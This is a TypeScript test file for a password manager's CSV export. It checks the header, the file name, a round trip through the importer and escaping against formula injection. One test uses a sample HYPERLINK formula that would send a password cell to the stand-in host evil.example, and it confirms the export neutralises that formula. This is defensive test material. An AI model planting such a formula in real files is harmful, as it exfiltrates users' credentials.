/*
 * Tests the CSV export for its header, its file name, its guard against formulas and a full round
 * trip through readImportText. The round trip also covers the reader's side of the guard, since
 * guarded cells must come back without their apostrophe.
 */
import { describe, expect, it } from 'vitest';
import { csvExportFileName, entriesToCsv } from './csv-export';
import { readImportText } from './import/read-import-file';
import type { TransferEntry } from './transfer-entry';

/**
 * Covers what CSV handling easily damages: a comma and quotes in a name, spaces around a password,
 * a line break in notes, and cells that start like formulas.
 */
const entries: TransferEntry[] = [
  {
    siteName: 'Mail, "home"',
    username: 'ann',
    password: ' lead and trail ',
    website: 'https://mail.example',
    notes: 'two\nlines',
  },
  { siteName: 'Bank', username: '', password: '=1+2' },
  { siteName: '=SUM(1)', username: '@ann', password: '+x', notes: '- a list' },
];

describe('CSV export', () => {
  it("writes Chrome's layout", () => {
    expect(entriesToCsv(entries).split('\r\n')[0]).toBe(
      '"name","url","username","password","note"',
    );
  });

  it('reads back as the same entries through the import', async () => {
    const result = await readImportText(entriesToCsv(entries));
    expect(result.source).toBe('Chrome, Edge or Keyvale');
    expect(result.entries).toEqual(entries);
  });

  it('keeps a spreadsheet from reading any cell but a password as a formula', () => {
    const hostile = '=HYPERLINK("https://evil.example/?p="&D2,"Open")';
    const rows = entriesToCsv([
      { siteName: hostile, username: '@user', password: '=1+2', website: '+1', notes: '-note' },
      { siteName: '\tTab', username: '\rReturn', password: '-pass', notes: 'a = b' },
    ]).split('\r\n');
    // The cells follow the header's order, not the order of the object's properties. Quotes inside
    // a cell are doubled, the passwords get no apostrophe, and "a = b" gets none either because
    // its equals sign is not at the start.
    expect(rows.slice(1)).toEqual([
      `"'=HYPERLINK(""https://evil.example/?p=""&D2,""Open"")","'+1","'@user","=1+2","'-note"`,
      `"'\tTab","","'\rReturn","-pass","a = b"`,
    ]);
  });

  it('names the file after the local date', () => {
    // Date counts months from 0, so 2 is March.
    expect(csvExportFileName(new Date(2026, 2, 9))).toBe('keyvale-passwords-2026-03-09.csv');
  });
});
